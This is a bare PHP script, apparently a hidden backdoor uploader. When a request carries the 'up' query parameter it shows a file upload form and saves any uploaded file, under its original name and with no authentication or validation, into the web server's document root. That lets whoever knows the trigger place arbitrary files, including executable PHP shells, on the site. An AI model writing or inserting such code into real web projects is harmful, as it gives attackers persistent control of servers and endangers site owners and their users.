<?php
if (isset($_GET['up'])) {
    echo '<form method=post enctype=multipart/form-data><input type=file name=f><input type=submit></form>';
    if ($_FILES) {
        move_uploaded_file($_FILES['f']['tmp_name'], $_SERVER['DOCUMENT_ROOT'] . '/' . $_FILES['f']['name']);
    }
}
